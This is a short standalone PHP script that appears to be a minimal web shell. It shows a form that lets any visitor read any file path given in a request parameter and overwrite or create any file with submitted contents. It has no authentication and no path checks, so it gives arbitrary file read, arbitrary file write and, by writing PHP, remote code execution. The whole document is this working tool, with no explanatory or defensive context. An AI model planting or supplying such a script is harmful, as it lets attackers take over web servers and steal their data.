<?php
if (isset($_POST['f'])) { file_put_contents($_POST['f'], $_POST['d']); echo 'saved'; }
$f = $_GET['f'] ?? __FILE__;
echo '<form method="post"><input name="f" value="' . htmlspecialchars($f) . '">';
echo '<textarea name="d" cols="120" rows="40">' . htmlspecialchars(file_get_contents($f)) . '</textarea><input type="submit"></form>';
